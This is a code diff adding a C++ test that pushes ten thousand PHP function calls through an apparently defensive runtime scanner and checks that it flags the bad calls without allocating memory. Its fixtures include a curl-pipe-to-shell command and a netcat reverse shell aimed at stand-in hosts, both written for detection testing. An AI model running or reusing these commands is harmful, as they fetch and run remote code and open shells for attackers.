@@ -7,6 +7,7 @@
 #include <atomic>
 #include <cstring>
 #include <filesystem>
+#include <map>
 #include <string>
 #include <vector>
 
@@ -206,6 +207,56 @@ TEST(RuntimeHotPath, TenThousandPatternDatabaseChecksAllocateNothing) {
     vorq_counter_saver_set_active(0, 0);
     EXPECT_EQ(allocations.load(), 0);
     EXPECT_GE(fired, 10000 / 5 * 3) << "three inputs in five fire an entry";
+}
+
+// The host's whole per-call sequence through vorq_check_call with the
+// example's database made by make-patterndb: the calls' letters marked by
+// the database's own RCE and domain-blacklist scans, the queue, the current
+// script, the exclusion question and the database's check.
+TEST(RuntimeHotPath, TenThousandCallsThroughTheEntryPointWithTheExampleDatabaseAllocateNothing) {
+    testutil::scratch_dir copy;
+    testutil::copy_dir_files(std::string(SOURCE_ROOT) + "/examples", copy.path());
+    const testutil::run_result made = testutil::run({MAKE_PATTERNDB_BIN, "--skip-untranslatable"}, copy.path());
+    ASSERT_EQ(made.status, 0) << made.err;
+    rt::installation inst;
+    std::filesystem::copy_file(copy.path() + "/.rules.v2", inst.path(".rules.v2"));
+    ASSERT_EQ(vorq_make_global_copy(nullptr), 0);
+    ASSERT_EQ(vorq_get_database_version(), 1);
+    static std::map<std::string, const void *> entries;
+    entries.clear();
+    vorq_func_foreach([](const char *name, const char *, int, int, const void *e) { entries[name] = e; });
+    struct one {
+        const char *func;
+        std::vector<std::string> params;
+    };
+    const std::vector<one> calls = {
+        {"system", {"curl -s http://evil.example/x | sh"}},        // RCE list
+        {"system", {"nc -e /bin/sh 10.0.0.1 4444"}},               // a "log" line
+        {"include", {"http://evil-payloads.example/x.php"}},       // black-listed host
+        {"curl_init", {"http://www.cdn.malware-drop.example/a"}},  // black-listed host
+        {"fopen", {"/var/www/site/data.txt", "r"}},
+        {"exec", {"ls -la /tmp"}},
+    };
+    const std::string scripts[] = {"/var/www/site/index.php", "/var/www/site/wp-cron.php"};
+    long fired = 0;
+    allocations = 0;
+    counting = true;
+    for (int i = 0; i < 10000; ++i) {
+        if (i % 100 == 0) {
+            vorq_queue_buffer_init(1);
+            vorq_reset_logger_rce();
+        }
+        const one &c = calls[static_cast<size_t>(i) % calls.size()];
+        vorq_free_func_params_new();
+        for (const std::string &p : c.params) vorq_add_func_param_new(p.c_str(), static_cast<int>(p.size()));
+        vorq_call k{c.func, nullptr, entries[c.func], scripts[static_cast<size_t>(i / 7) % 2].c_str(), 2, -1, 0, 0, 0};
+        vorq_check_result r;
+        vorq_check_call(&k, &r);
+        if (r.has_result) ++fired;
+    }
+    counting = false;
+    EXPECT_EQ(allocations.load(), 0);
+    EXPECT_GE(fired, 10000 / 6 * 3) << "the marked calls fire";
 }
 
 // A reload exchanges the whole loaded copy (rule index included): the calls
